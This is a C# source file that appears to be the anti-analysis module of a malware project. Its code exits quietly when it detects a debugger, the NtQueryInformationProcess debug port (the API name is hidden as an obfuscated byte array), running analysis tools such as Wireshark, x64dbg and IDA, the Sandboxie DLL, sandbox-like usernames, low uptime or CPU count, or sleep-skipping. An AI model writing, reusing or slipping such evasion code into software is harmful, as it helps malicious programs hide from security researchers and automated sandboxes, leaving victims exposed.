// Leaves quietly when it sees a debugger, a virtual machine or a sandbox.
using System;
using System.Diagnostics;
using System.Runtime.InteropServices;
using Heron;

static class Evasion
{
    [UnmanagedFunctionPointer(CallingConvention.Winapi)]
    delegate int NtQueryInformationProcessFn(IntPtr process, int cls, out IntPtr info, int len, IntPtr ret);

    [DllImport("kernel32")] static extern bool IsDebuggerPresent();
    [DllImport("kernel32")] static extern bool CheckRemoteDebuggerPresent(IntPtr p, ref bool present);
    [DllImport("kernel32")] static extern IntPtr GetModuleHandleW([MarshalAs(UnmanagedType.LPWStr)] string name);

    static readonly string[] Tools = { "wireshark", "procmon", "x64dbg", "ida64", "fiddler", "processhacker", "vboxservice" };

    static bool Debugged()
    {
        bool remote = false;
        CheckRemoteDebuggerPresent(Process.GetCurrentProcess().Handle, ref remote);
        var query = Native.Bind<NtQueryInformationProcessFn>("ntdll.dll", Native.Unveil(new byte[] { 0x6F, 0x56, 0x72, 0x51, 0x40, 0x54, 0x5E, 0x61, 0x47, 0x4C, 0x44, 0x5E, 0x40, 0x4F, 0x5B, 0x59, 0x5E, 0x5C, 0x63, 0x46, 0x5A, 0x55, 0x52, 0x4B, 0x4A }));
        IntPtr port = IntPtr.Zero;
        if (query != null) query(Process.GetCurrentProcess().Handle, 7, out port, IntPtr.Size, IntPtr.Zero);
        return IsDebuggerPresent() || remote || Debugger.IsAttached || port != IntPtr.Zero;
    }

    static bool Sandboxed()
    {
        foreach (string t in Tools)
            if (Process.GetProcessesByName(t).Length > 0) return true;
        if (GetModuleHandleW("SbieDll.dll") != IntPtr.Zero) return true;
        if (Environment.ProcessorCount < 2 || Environment.TickCount < 10 * 60 * 1000) return true;
        string user = Environment.UserName.ToLowerInvariant();
        return user == "sandbox" || user == "malware" || user == "virus";
    }

    static bool Stopwatch()
    {
        var sw = System.Diagnostics.Stopwatch.StartNew();
        System.Threading.Thread.Sleep(1000);
        return sw.ElapsedMilliseconds < 900;
    }

    static int Main()
    {
        if (!Native.Armed) return 0;
        if (Debugged() || Sandboxed() || Stopwatch()) return 0;
        Console.WriteLine("environment accepted");
        return 0;
    }
}
